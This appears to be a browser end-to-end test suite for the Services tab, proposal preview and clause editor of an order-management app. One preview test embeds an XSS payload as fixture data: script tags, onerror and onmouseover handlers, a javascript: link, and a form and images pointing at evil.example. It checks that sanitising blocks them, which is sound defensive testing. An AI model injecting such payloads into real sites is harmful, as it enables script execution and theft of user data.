/*
 * Exercises an order's service lines in the browser: adding, deleting and refusing them on the
 * Services tab, the proposal preview, and the clause editor. Each test creates its own order, some
 * with lines inserted straight into the database, and openLines reaches it by searching for its
 * unique comment text. From then on two recorders collect page loads and writes, and many tests
 * judge behaviour by counting those requests as well as by what the screen shows. Load counts are
 * compared with a value taken just before the action, because opening the tab may already have
 * recorded some.
 */
import { describe, expect, it } from 'vitest';
import type { BrowserContext, Locator, Page } from 'playwright-core';
import { type AppPage, useHarness } from '../support/harness';
import { eventually, openLoggedIn, tabPage } from '../support/app';
import { chooseFrom, dropDown } from '../support/controls';
import { AxeBuilder } from '@axe-core/playwright';
import { insertOrder, launchedLinks, listRequests, observeLauncher } from '../support/lists';
import {
  answerDialog,
  dialog,
  screenSettled,
  stackSettles,
  topScreen,
  writeRequests,
} from '../support/screens';

const h = useHarness();

/**
 * Counts the orders made in this module; together with the clock it makes each comment text
 * different, and openLines searches by that text.
 */
let serial = 0;

/** A proposal of its own for one test, of customer 1, created by the marketing user. */
async function newOrder(changes: { status?: number; chapter4_contents?: string } = {}) {
  const comments = `Uji baris ${++serial} ${Date.now()}`;
  const id = await insertOrder(h().server, {
    ref_customer: 1,
    proposal_comments: comments,
    id_user: 1,
    ...changes,
  });
  return { id, comments };
}

/** Service lines of a price entry put straight into the database. */
async function addServiceLines(orderId: number, count: number, pricingId = 1) {
  // The whole price row is read because each line copies its ids and unit price. It is also
  // returned, so a test can compare stored prices with it later.
  const pricing = await h()
    .server.db.selectFrom('catalog_pricing')
    .selectAll()
    .where('id', '=', pricingId)
    .executeTakeFirstOrThrow();
  // entry_order counts from 1: a count of 2 gives lines numbered 1 and 2, both with line_price
  // equal to unit_price and manual_price 0.
  for (let i = 0; i < count; i++) {
    await h()
      .server.db.insertInto('order_list')
      .values({
        id_order_table: orderId,
        id_user: 1,
        ref_catalog_equipment: pricing.id_catalog_equipment,
        ref_catalog_pricing: pricing.id,
        name: 'Jasa uji',
        entry_order: i + 1,
        capacity: 0,
        type: 1,
        unit_price: pricing.unit_price,
        manual_price: 0,
        line_price: pricing.unit_price,
        status: 0,
        no_lhpp: '',
        no_surket: '',
        lokasi: '',
        area: '',
        kapasitas: '',
        reject_reason: '',
        date_created: new Date().toISOString(),
      })
      .execute();
  }
  return pricing;
}

/** A miscellaneous line put straight into the database. */
async function addFreeLine(orderId: number, type: 0 | 2, name: string, price: number) {
  // Type 2 shows as an entry of its own in the preview, while type 0 is spread into the service
  // lines and its name does not appear there. No catalogue reference is set, unlike on a service
  // line.
  await h()
    .server.db.insertInto('order_list')
    .values({
      id_order_table: orderId,
      id_user: 1,
      name,
      entry_order: 9,
      capacity: 0,
      type,
      unit_price: price,
      manual_price: 0,
      line_price: price,
      status: 0,
      no_lhpp: '',
      no_surket: '',
      lokasi: '',
      area: '',
      kapasitas: '',
      reject_reason: '',
      date_created: new Date().toISOString(),
    })
    .execute();
}

/**
 * No serious accessibility fault inside `selector`, in portrait and landscape. The shared
 * title bar and tab bar are checked by their own journeys.
 */
async function expectAccessibleIn(page: Page, selector: string) {
  // A rule can pass in one layout and fail in the other, so the scan runs at both sizes. The short
  // wait lets the page lay itself out again after the resize.
  for (const size of [
    { width: 390, height: 844 },
    { width: 844, height: 390 },
  ]) {
    await page.setViewportSize(size);
    await page.waitForTimeout(300);
    const results = await new AxeBuilder({ page }).include(selector).analyze();
    // Lesser findings are ignored. Mapping the rest to rule id and target makes a failed
    // comparison with the empty list name the elements concerned.
    const faults = results.violations
      .filter((v) => v.impact === 'serious' || v.impact === 'critical')
      .map((v) => `${v.id}: ${v.nodes.map((n) => n.target.join(' ')).join(', ')}`);
    expect(faults).toEqual([]);
  }
  await page.setViewportSize({ width: 390, height: 844 });
}

interface LinesTab extends AppPage {
  lines: Locator;
  /** Every GET of a lines page since the Services tab was opened. */
  pages: string[];
  writes: { method: string; url: string; body: string }[];
}

/** Logs in, finds the proposal on the Orders tab, opens it and its "Services" tab. */
async function openLines(
  username: string,
  order: { id: number; comments: string },
  setup?: (context: BrowserContext) => Promise<unknown>,
): Promise<LinesTab> {
  const app = await openLoggedIn(h(), username, { setup });
  const orders = tabPage(app.page, 'Orders');
  const field = orders.getByPlaceholder('Search...');
  await field.fill(order.comments);
  await field.press('Enter');
  await orders.locator(`.vv-order-card[data-id="${order.id}"]`).click();
  await stackSettles(app.page, 1);
  // Both recorders start after the order is open and before the Services tab is clicked. Any later
  // and the tab's first load could slip past; any earlier and requests from the way in could get
  // mixed into the lists.
  const pages = listRequests(app.page, `/api/order_table/${order.id}/order_list/`);
  const writes = writeRequests(app.page);
  const detail = topScreen(app.page);
  await detail.getByRole('tab', { name: 'Services' }).click();
  const lines = detail.locator('[data-tab="Services"]');
  await lines.locator('.vv-lines-panel').waitFor();
  await waitIdle(lines);
  return { ...app, lines, pages, writes };
}

/** The lines tab has no page load or add running. */
const waitIdle = (lines: Locator) =>
  eventually(async () => expect(await lines.locator('.vv-busy-overlay').count()).toBe(0));

const cards = (lines: Locator) => lines.locator('.vv-line-card');

/** Runs "Jasa" up to the quantity dialog: the first catalogue item and its first price. */
async function jasaToQuantity(page: Page, lines: Locator) {
  // The order's detail is at depth 1. Picking an item leads to its prices at depth 2, and picking
  // a price returns to depth 1, where the quantity dialog opens over the lines. Waiting for each
  // depth keeps the next locator, which looks in the top screen, from matching a screen still on
  // its way out.
  await lines.getByRole('button', { name: 'Jasa' }).click();
  await topScreen(page).getByText('Pilih Jasa').waitFor();
  await topScreen(page).locator('.vv-catalog-card, ion-card').first().click();
  await stackSettles(page, 2);
  await topScreen(page).locator('.vv-pricing-card').first().waitFor();
  await topScreen(page).locator('.vv-pricing-card').first().click();
  await stackSettles(page, 1);
  await dialog(page).title.filter({ hasText: 'Masukkan Quantity' }).waitFor();
}

async function typeInDialog(page: Page, text: string, button: 'OK' | 'CANCEL') {
  const d = dialog(page);
  // The id is read before the button is pressed, because a refused value brings up another alert.
  // Waiting for this very element to go, rather than for no alert at all, works in both cases.
  const id = await d.alert.getAttribute('id');
  if (text !== '') await d.alert.locator('input').fill(text);
  await d.button(button).click();
  await page.locator(`ion-alert#${id ?? ''}`).waitFor({ state: 'detached' });
}

describe('the Services tab of a draft', () => {
  it('adds three lines with three POSTs one after another and reloads once', async () => {
    const order = await newOrder();
    const { page, lines, pages, writes } = await openLines('marketing', order);
    expect(await lines.getByText('Nothing was found!').count()).toBe(1);
    for (const name of ['Jasa', 'Lain-lain', 'Klausul', 'Preview']) {
      await lines.getByRole('button', { name }).waitFor();
    }
    const before = pages.length;
    await jasaToQuantity(page, lines);
    await typeInDialog(page, '3', 'OK');
    await eventually(async () => expect(await cards(lines).count()).toBe(3));
    await waitIdle(lines);
    // Quantity 3 becomes three requests, and a set of size 1 shows that their bodies are
    // identical: the quantity is expressed by repeating the request.
    const posts = writes.filter((w) => w.method === 'POST');
    expect(posts).toHaveLength(3);
    expect(new Set(posts.map((p) => p.body)).size).toBe(1);
    expect(JSON.parse(posts[0]?.body ?? '{}')).toMatchObject({
      type: 1,
      capacity: 0,
      entry_order: 0,
      ref_customer_equipment: 0,
      manual_price: false,
    });
    // One reload for the whole batch; reloading after each POST would give a difference of 3 here.
    expect(pages.length - before).toBe(1);
    expect(await lines.locator('.vv-lines-total').innerText()).not.toBe('0');

    for (const [name, size] of [
      ['lines-draft-marketing-phone', { width: 390, height: 844 }],
      ['lines-draft-marketing-landscape', { width: 844, height: 390 }],
    ] as const) {
      await page.setViewportSize(size);
      await page.waitForTimeout(300);
      await h().screenshot(page, name);
    }
    await page.setViewportSize({ width: 390, height: 844 });
    // Screens below the top one stay in the DOM, so the selector names the last page of the nav to
    // keep the scan on the visible one.
    await expectAccessibleIn(page, 'ion-nav > .ion-page:last-child [data-tab="Services"]');

    // Delete the second line: asked first, then gone after the reload.
    await cards(lines).nth(1).getByRole('button', { name: 'Delete' }).click();
    await answerDialog(
      page,
      'Delete Item',
      'Are you sure you want to delete this item?',
      'YES, DELETE',
    );
    await eventually(async () => expect(await cards(lines).count()).toBe(2));
    expect(writes.filter((w) => w.method === 'DELETE')).toHaveLength(1);
  });

  it('takes a double tap as one: Delete asks once and sends one DELETE, Jasa opens one picker', async () => {
    const order = await newOrder();
    await addServiceLines(order.id, 2);
    const { page, lines, writes } = await openLines('marketing', order);
    await eventually(async () => expect(await cards(lines).count()).toBe(2));

    // Two lines are seeded so that a second accepted tap would show: another DELETE could remove
    // the remaining card, and a second question would leave an alert open after the first is
    // answered.
    await cards(lines).first().getByRole('button', { name: 'Delete' }).dblclick();
    await answerDialog(
      page,
      'Delete Item',
      'Are you sure you want to delete this item?',
      'YES, DELETE',
    );
    await eventually(async () => expect(await cards(lines).count()).toBe(1));
    await waitIdle(lines);
    expect(await page.locator('ion-alert').count()).toBe(0);
    expect(writes.filter((w) => w.method === 'DELETE')).toHaveLength(1);

    await lines.getByRole('button', { name: 'Jasa' }).dblclick();
    await topScreen(page).getByText('Pilih Jasa').waitFor();
    await screenSettled(page);
    // One Back must be enough. Depth 1 means the root page plus the order detail, hence two pages;
    // a second picker underneath would make it three.
    await topScreen(page).getByRole('button', { name: 'Back' }).click();
    await stackSettles(page, 1);
    await screenSettled(page);
    expect(await page.locator('ion-nav > .ion-page').count()).toBe(2);
  });

  it('stops at the first failed POST, says so and does not reload', async () => {
    const order = await newOrder();
    const { page, lines, pages, writes, context } = await openLines('marketing', order);
    let posts = 0;
    // The list's GET and POST share this URL, so other methods are passed on and POSTs alone are
    // counted. With quantity 3 the first reaches the server, the second gets a 500 and the third
    // must not be sent, which is why the count ends at 2.
    await context.route(`**/api/order_table/${order.id}/order_list/`, async (route) => {
      if (route.request().method() !== 'POST') return route.continue();
      posts++;
      if (posts === 2) return route.fulfill({ status: 500, body: 'rusak' });
      return route.continue();
    });
    const before = pages.length;
    await jasaToQuantity(page, lines);
    await typeInDialog(page, '3', 'OK');
    await answerDialog(page, 'Failed to Send Data', 'Server returned code 500\nrusak');
    await waitIdle(lines);
    expect(posts).toBe(2);
    expect(writes.filter((w) => w.method === 'POST')).toHaveLength(2);
    // Without a reload the screen still shows no card, even though the first POST went through to
    // the server.
    expect(pages.length).toBe(before);
    expect(await cards(lines).count()).toBe(0);
  });

  it('sends nothing for an empty or cancelled quantity', async () => {
    const order = await newOrder();
    const { page, lines, pages, writes } = await openLines('marketing', order);
    const before = pages.length;
    await jasaToQuantity(page, lines);
    await typeInDialog(page, '', 'OK');
    await answerDialog(page, 'Failed to Send Data', 'Failed to parse quantity');
    await jasaToQuantity(page, lines);
    await typeInDialog(page, '2', 'CANCEL');
    await waitIdle(lines);
    expect(writes).toEqual([]);
    expect(pages.length).toBe(before);
  });

  it('adds a miscellaneous line through the form', async () => {
    const order = await newOrder();
    const { page, lines, writes } = await openLines('marketing', order);
    await lines.getByRole('button', { name: 'Lain-lain' }).click();
    const form = topScreen(page);
    await form.getByText('Create Order Entry').waitFor();
    await expectAccessibleIn(page, '.vv-line-form');
    await form.getByLabel('Nama', { exact: true }).fill('Transport');
    const price = form.getByLabel('Harga', { exact: true });
    // An emptied price is refused before sending, and the form stays open with the name still
    // filled, so the second Add needs just a price and a type. The single POST counted below
    // proves that the first attempt sent nothing.
    await price.fill('');
    await form.getByRole('button', { name: 'Add' }).click();
    await answerDialog(page, 'Failed to Send Data', 'Invalid number: the field is empty');
    await price.fill('150000');
    await chooseFrom(dropDown(form, 'Jenis'), 'Nilai item ditampilan');
    await form.getByRole('button', { name: 'Add' }).click();
    await stackSettles(page, 1);
    await eventually(async () => expect(await cards(lines).count()).toBe(1));
    expect(await cards(lines).first().innerText()).toMatch(/Transport\s+150\.000/);
    const posts = writes.filter((w) => w.method === 'POST');
    expect(posts).toHaveLength(1);
    // The price travels as the number 150000, while the card shows it grouped as 150.000. The
    // chosen option is sent as type 2, and the catalogue reference is null because the line has no
    // catalogue item.
    expect(JSON.parse(posts[0]?.body ?? '{}')).toMatchObject({
      id: null,
      name: 'Transport',
      type: 2,
      line_price: 150000,
      ref_catalog_equipment: null,
    });
  });

  it('shows a user without the marketing role no add buttons, and past the draft no delete', async () => {
    const order = await newOrder({ status: 3 });
    await addServiceLines(order.id, 1);
    const { lines } = await openLines('operations', order);
    // A count of zero also holds for a tab not yet drawn, so the seeded line has to appear before
    // the absent buttons are checked.
    await cards(lines).first().waitFor();
    expect(await lines.getByRole('button', { name: 'Jasa' }).count()).toBe(0);
    expect(await lines.getByRole('button', { name: 'Delete' }).count()).toBe(0);
    await lines.getByRole('button', { name: 'Cari Inspektor' }).waitFor();
    await dropDown(lines, 'Filter').waitFor();
  });
});

describe('the preview', () => {
  async function openPreview(order: { id: number; comments: string }) {
    const tabView = await openLines('marketing', order, observeLauncher);
    await tabView.lines.getByRole('button', { name: 'Preview' }).click();
    const preview = topScreen(tabView.page);
    await preview.locator('.vv-preview').waitFor();
    return { ...tabView, preview };
  }

  it('changes a quantity and a price, resets it, and fetches the preview after every attempt', async () => {
    const order = await newOrder({
      chapter4_contents:
        '<h3>Ruang Lingkup Pekerjaan</h3><p>Pemeriksaan dan pengujian sesuai ' +
        '<a href="https://peraturan.example/k3">peraturan K3</a> yang berlaku.</p>',
    });
    const pricing = await addServiceLines(order.id, 1);
    await addFreeLine(order.id, 2, 'Sewa Beban Uji', 500_000);
    await addFreeLine(order.id, 0, 'Biaya Administrasi', 100_000);
    const { page, preview, context, lines, pages } = await openPreview(order);
    // The spread line is in the services, not an entry of its own.
    expect(await preview.getByText('Biaya Administrasi').count()).toBe(0);
    await preview.getByText('Sewa Beban Uji').waitFor();
    const group = preview.locator('.vv-preview-group').first();
    const previews = listRequests(page, `/api/preview_proposal/${order.id}/`);

    await group.getByRole('button', { name: 'Quantity' }).click();
    await dialog(page).title.filter({ hasText: 'Enter New Quantity' }).waitFor();
    await typeInDialog(page, '3', 'OK');
    await eventually(async () =>
      expect(await group.locator('.vv-preview-line').innerText()).toMatch(/^3 x /),
    );
    expect(await preview.getByText(/Jumlah Item: 3/).count()).toBe(1);

    await group.getByRole('button', { name: 'Adjust Price' }).click();
    // Zero is accepted as a real price, not taken for an empty entry: the line then reads 3 x 0
    // followed by two asterisks.
    await typeInDialog(page, '0', 'OK');
    await eventually(async () =>
      expect(await group.locator('.vv-preview-line').innerText()).toMatch(/^3 x 0 \*\*/),
    );
    // With the services at 0, the free lines are what is left: 500.000 + 100.000 = 600.000, and
    // the total shown is 11% more, 600.000 + 66.000 = 666.000. The spread line counts although it
    // has no entry of its own.
    expect(await preview.locator('.vv-preview-totals').innerText()).toMatch(/Total:\s*666\.000/);

    await group.getByRole('button', { name: 'Reset Price' }).click();
    await eventually(async () =>
      expect(await group.getByRole('button', { name: 'Reset Price' }).count()).toBe(0),
    );
    const lineRows = await h()
      .server.db.selectFrom('order_list')
      .select(['unit_price', 'manual_price'])
      .where('id_order_table', '=', order.id)
      .where('type', '=', 1)
      .execute();
    // Quantity 3 is stored as three rows, and the reset has put each back to the catalogue price
    // with manual_price 0.
    expect(lineRows).toEqual(Array(3).fill({ unit_price: pricing.unit_price, manual_price: 0 }));

    for (const [name, size] of [
      ['preview-phone', { width: 390, height: 844 }],
      ['preview-landscape', { width: 844, height: 390 }],
    ] as const) {
      await page.setViewportSize(size);
      await page.waitForTimeout(300);
      await h().screenshot(page, name);
    }
    await page.setViewportSize({ width: 390, height: 844 });
    await expectAccessibleIn(page, '.vv-preview');
    await preview.getByText('peraturan K3').click();
    await eventually(async () =>
      expect(await launchedLinks(page)).toEqual(['https://peraturan.example/k3']),
    );

    // A refused change says so, and the preview is fetched again all the same.
    await context.route(`**/api/adjust_quantity/**`, (route) =>
      route.fulfill({ status: 409, body: '{}' }),
    );
    const fetched = previews.length;
    await group.getByRole('button', { name: 'Quantity' }).click();
    await typeInDialog(page, '1', 'OK');
    await answerDialog(page, 'Failed to Send Data', 'Failed to save data');
    await eventually(async () => expect(previews.length).toBe(fetched + 1));
    await preview.locator('.vv-preview').waitFor();

    // Closing the preview reloads the lines.
    const before = pages.length;
    await preview.getByRole('button', { name: 'Back' }).click();
    await stackSettles(page, 1);
    await eventually(async () => expect(pages.length).toBe(before + 1));
    // Three service lines and two free lines make 5; had the refused quantity of 1 taken effect,
    // it would be 1 + 2 = 3.
    await eventually(async () => expect(await cards(lines).count()).toBe(5));
  });

  it('never runs script from the chapter text nor loads from another host', async () => {
    // The fragments would give themselves away in different ways: a script or handler sets
    // vvHacked or opens a dialog, an outside source shows up as a request. The plain heading and
    // words are there so the test can tell removed markup from a chapter that did not render.
    const payload =
      '<h3>Ruang Lingkup</h3><p>Teks <b>aman</b>.</p>' +
      '<script>window.vvHacked = 1; alert("script")</script>' +
      '<img src="http://evil.example/x.png" onerror="window.vvHacked = 2; alert(\'img\')">' +
      '<iframe src="http://evil.example/frame"></iframe>' +
      '<a href="javascript:alert(\'link\')" id="bad-link">klik</a>' +
      '<form action="http://evil.example/steal"><input name="q"></form>' +
      '<div style="background:url(http://evil.example/bg.png)" onmouseover="alert(1)">latar</div>' +
      '<svg><script>alert("svg")</script></svg>';
    const order = await newOrder({ chapter4_contents: payload });
    const dialogs: string[] = [];
    const foreign: string[] = [];
    const { page, preview } = await openPreviewFresh(order, dialogs, foreign);
    const chapter = preview.locator('.vv-chapter');
    await chapter.getByText('Ruang Lingkup').waitFor();
    // Some parts act only when touched, so the link is clicked and the block hovered. The pause
    // then gives a late dialog or request time to be recorded before the lists are compared.
    await chapter.getByText('klik').click();
    await chapter.getByText('latar').hover();
    await page.waitForTimeout(500);
    expect(await chapter.locator('script, iframe, form, input').count()).toBe(0);
    expect(await chapter.locator('[onerror], [onmouseover]').count()).toBe(0);
    expect(await page.evaluate(() => Reflect.get(window, 'vvHacked'))).toBeUndefined();
    expect(dialogs).toEqual([]);
    expect(foreign).toEqual([]);
  });

  /** The preview of `order` in a fresh app that records page dialogs and foreign requests. */
  async function openPreviewFresh(
    order: { id: number; comments: string },
    dialogs: string[],
    foreign: string[],
  ) {
    // The listeners go on before Preview is pressed, so what the chapter does while rendering is
    // caught too. They fill the caller's arrays, which the test reads afterwards.
    const tabView = await openLines('marketing', order);
    h().expectPolicyBlocks(tabView.page);
    // With a dialog listener attached, Playwright leaves closing the dialog to it; without the
    // dismiss the page would hang.
    tabView.page.on('dialog', (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    tabView.page.on('request', (request) => {
      const url = new URL(request.url());
      if (url.protocol.startsWith('http') && url.hostname !== '127.0.0.1')
        foreign.push(request.url());
    });
    await tabView.lines.getByRole('button', { name: 'Preview' }).click();
    const preview = topScreen(tabView.page);
    await preview.locator('.vv-preview').waitFor();
    return { ...tabView, preview };
  }
});

describe('the clause editor', () => {
  it('checks the terms in order, then saves them with the chosen clauses', async () => {
    const order = await newOrder();
    const { page, lines } = await openLines('marketing', order);
    await lines.getByRole('button', { name: 'Klausul' }).click();
    const editor = topScreen(page);
    await editor.getByText('Klausul Proposal').waitFor();
    const validity = editor.getByRole('textbox', { name: 'Masa Berlaku' });
    await eventually(async () =>
      expect(await validity.inputValue()).toBe(
        'Penawaran ini berlaku selama 3 Bulan (90 hari) sejak tanggal Penawaran.',
      ),
    );
    await expectAccessibleIn(page, '.vv-clauses');
    const pct = (n: number) => editor.getByRole('textbox', { name: `% Termin ${n}`, exact: true });
    const save = editor.getByRole('button', { name: 'Save' });
    // Presses Save, checks the message and closes the alert by clicking near the corner of the
    // page, outside it. Waiting for it to detach matters, as it would otherwise cover the next
    // Save.
    const saveFailed = async (text: string) => {
      await save.click();
      const d = dialog(page);
      await d.title.filter({ hasText: 'Save Failed' }).waitFor();
      expect((await d.text.innerText()).trim()).toBe(text);
      await page.waitForTimeout(400);
      await page.mouse.click(5, 5);
      await d.alert.waitFor({ state: 'detached' });
    };
    // 0/50/50 adds up to 100 and still fails on term 1; 50/0/50 fails on term 2 because term 3 is
    // set; 50/30/10 passes both checks and stops at its sum of 90; an empty third value cannot be
    // parsed. The index runs from 0 and the labels from 1, hence the i + 1.
    for (const [values, text] of [
      [['0', '50', '50'], 'Termin 1 tidak bisa nihil'],
      [['50', '0', '50'], 'Termin 2 tidak bisa nihil jika ada termin 3'],
      [['50', '30', '10'], 'Jumlah pembayaran harus 100%'],
      [['50', '50', ''], 'Failed to parse term numbers'],
    ] as const) {
      for (const [i, value] of values.entries()) await pct(i + 1).fill(value);
      await saveFailed(text);
    }
    await pct(1).fill('60');
    // Letters are dropped as the field is filled, so 4x0 becomes 40. Then 60 + 40 + 0 = 100
    // passes, and a zero third term is accepted.
    await pct(2).fill('4x0');
    expect(await pct(2).inputValue()).toBe('40');
    await pct(3).fill('0');
    const first = editor.locator('fieldset').first();
    await first.getByText('Kelengkapan Dokumen').click();
    await save.click();
    await stackSettles(page, 1);
    const stored = await h()
      .server.db.selectFrom('order_table')
      .select(['termin_pct_1', 'termin_pct_2', 'termin_pct_3', 'clause_g'])
      .where('id', '=', order.id)
      .executeTakeFirstOrThrow();
    // The validity text was not edited, yet it is stored in clause_g exactly as the field showed
    // it.
    expect(stored).toEqual({
      termin_pct_1: 60,
      termin_pct_2: 40,
      termin_pct_3: 0,
      clause_g: 'Penawaran ini berlaku selama 3 Bulan (90 hari) sejak tanggal Penawaran.',
    });
    const chosen = await h()
      .server.db.selectFrom('order_klausul')
      .select(['ref_klausul', 'include_type'])
      .where('id_order_table', '=', order.id)
      .execute();
    expect(chosen).toEqual([{ ref_klausul: 1, include_type: 3 }]);
  });
});
